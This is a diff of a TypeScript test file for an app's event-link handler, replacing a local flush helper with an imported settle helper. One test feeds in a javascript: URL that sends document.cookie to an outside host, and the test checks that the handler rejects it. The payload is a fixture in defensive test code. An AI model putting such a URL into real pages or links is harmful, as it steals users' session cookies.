@@ -1,10 +1,10 @@
 import { afterEach, beforeEach, describe, expect, it } from "vitest";
 import { RecordingLauncher, setLauncher } from "../../../../platform/launcher.ts";
 import { clearMainScreen, fakeMainScreen } from "../../../../RemoteConfig/test_support.ts";
+import { settle } from "../../../../test/settle";
 import { capturedLogs } from "../../../../toolkit/log.ts";
 import { eventLinkAction, followEventLink } from "./event_links.ts";
 
-const flush = () => new Promise((resolve) => setTimeout(resolve, 0));
 let launched: RecordingLauncher;
 
 beforeEach(() => {
@@ -40,7 +40,7 @@ describe("an event link", () => {
     const main = fakeMainScreen();
     followEventLink("https://tevalo/leaderboard", main.context, "https://tevalo/");
     followEventLink("https://tevalo.vn/su-kien", main.context, "https://tevalo/");
-    await flush();
+    await settle();
     expect(main.opened()).toEqual(["LeaderBoard"]);
     expect(launched.launched).toEqual(["https://tevalo.vn/su-kien"]);
   });
@@ -49,7 +49,7 @@ describe("an event link", () => {
     const main = fakeMainScreen();
     followEventLink("javascript:fetch('//x?'+document.cookie)", main.context, "https://tevalo/");
     followEventLink("http://tevalo.vn/%23leaderboard", main.context, "https://tevalo/");
-    await flush();
+    await settle();
     expect(main.opened()).toEqual([]);
     expect(launched.launched).toEqual([]);
     expect(
